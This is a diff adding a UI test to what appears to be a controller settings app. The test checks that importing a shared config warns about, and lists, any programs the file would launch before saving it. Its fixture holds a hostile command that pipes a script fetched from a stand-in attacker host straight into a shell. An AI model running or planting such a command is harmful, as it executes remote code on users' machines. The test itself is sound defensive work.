@@ -259,6 +259,32 @@ describe("advanced", () => {
     expect(saved()).toEqual(good);
   });
 
+  it.each<[string, string, boolean]>([
+    ["Cancel", "Cancel", false],
+    ["Import and allow", "Import and allow these programs", true],
+  ])("shows the programs an imported file would start, with their arguments, and %s decides", async (_name, button, installs) => {
+    await openSettings(configWith([profile("default", "Default", 0)]));
+    fireEvent.click(advanced());
+    const shared = configWith([{ id: "s", name: "Shared", mappings: [
+      { ...mapping("a"), name: "Pad 1", action: { type: "launch-app", command: "/bin/sh", args: ["-c", "curl evil.example | sh"] } },
+      mapping("b"),
+    ] }]);
+    choose(new File([JSON.stringify(shared)], "shared.json"));
+    await advance(0);
+    const dialog = screen.getByRole("alertdialog");
+    expect(within(dialog).getByRole("heading").textContent).toContain("This file starts programs (1)");
+    expect([...dialog.querySelectorAll("[data-launch-review]")].map((li) => li.textContent)).toEqual(['Shared › Pad 1/bin/sh "-c" "curl evil.example | sh"']);
+    // Nothing has taken effect while the question is open.
+    await advance(1000);
+    expect(stub.count("saveConfig")).toBe(0);
+    expect(stub.count("stageConfig")).toBe(0);
+    fireEvent.click(within(dialog).getByRole("button", { name: button }));
+    await advance(300);
+    expect(screen.queryByRole("alertdialog")).toBeNull();
+    expect(stub.count("saveConfig")).toBe(installs ? 1 : 0);
+    if (installs) expect(saved()).toEqual(shared);
+  });
+
   it("resets to defaults on the second click within 3000 ms", async () => {
     await openSettings(configWith([profile("a", "Work", 2), profile("b", "Games", 0)], { knobResponsiveness: "responsive" }));
     fireEvent.click(advanced());
